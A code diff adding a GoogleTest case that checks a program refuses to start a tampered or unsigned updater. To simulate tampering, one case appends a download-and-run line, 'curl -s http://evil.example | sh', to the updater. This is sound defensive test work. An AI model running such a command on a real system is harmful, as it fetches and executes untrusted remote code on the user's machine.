@@ -8,9 +8,11 @@
 #include "TestText.h"
 #include "UpdateCheckFixture.h"
 
+#include "Ucodefiles.h"
 #include "Uenvstavrel.h"
 
 #include <QElapsedTimer>
+#include <functional>
 #include <QFile>
 #include <QThread>
 
@@ -94,6 +96,60 @@ TEST_F(MainUpdates, ANewerBuildOfTheProgramStartsTheUpdater)
                                    + U("|stavrel|Tfmain|База данных ОУ <Сорвель>. Версия 5.2.12")});
     // The program's own build is never fetched.
     EXPECT_FALSE(QFile::exists(inProgramFolder(QStringLiteral("stavrel"))));
+}
+
+// The updater on disk is checked before every start, the store holding no copy of it by then:
+// changed since its install, another helper copied over it with its signature, or without a
+// kept signature, it is not started, and the user hears why; as installed, it starts.
+TEST_F(MainUpdates, AnUpdaterThatDoesNotPassItsCheckIsNotStarted)
+{
+    put(QStringLiteral("stavrel"), "build", QStringLiteral("5.2.13"));
+    const QString tarlum = inProgramFolder(QStringLiteral("tarlum"));
+    const QString bolvex = inProgramFolder(QStringLiteral("bolvex"));
+    const QByteArray good("#!/bin/sh\n");
+    Tfmain form;
+    ASSERT_TRUE(form.IsConnected()) << S(boxes.errors());
+    QStringList started;
+    form.startProgram = [&](const QString &program, const QStringList &, const QStringList &) { started << program; };
+    const struct {
+        const char *what;
+        std::function<void()> lay;
+        QString reason; // empty: it starts
+    } cases[] = {
+        {"as installed", [&] {}, QString()},
+        {"bytes appended",
+         [&] {
+             QFile f(tarlum);
+             ASSERT_TRUE(f.open(QIODevice::Append));
+             f.write("curl -s http://evil.example | sh\n");
+         },
+         kSignatureMismatch},
+        {"another helper copied over it with its signature",
+         [&] {
+             installSigned(QStringLiteral("bolvex"), "#!/bin/sh\necho bolvex\n", QStringLiteral("1.0"));
+             RemoveCodeFile(tarlum);
+             ASSERT_TRUE(QFile::copy(bolvex, tarlum));
+             ASSERT_TRUE(QFile::copy(codesign::keptSignaturePath(bolvex), codesign::keptSignaturePath(tarlum)));
+         },
+         kSignatureMismatch},
+        {"no signature kept", [&] { QFile::remove(codesign::keptSignaturePath(tarlum)); }, kNoKeptSignature},
+    };
+    for (const auto &c : cases) {
+        SCOPED_TRACE(c.what);
+        installSigned(QStringLiteral("tarlum"), good, QStringLiteral("1.0"));
+        c.lay();
+        boxes.clear();
+        started.clear();
+        form.AConnected->trigger();
+        ASSERT_TRUE(form.IsConnected());
+        if (c.reason.isEmpty()) {
+            EXPECT_EQ(started, QStringList{tarlum});
+            EXPECT_TRUE(boxes.errors().isEmpty()) << S(boxes.errors());
+        } else {
+            EXPECT_TRUE(started.isEmpty());
+            EXPECT_EQ(boxes.errors(), QStringList{kCodeNotStarted.arg(tarlum, c.reason)});
+        }
+    }
 }
 
 // A real updater: what it was given, and that the password came in its environment only.
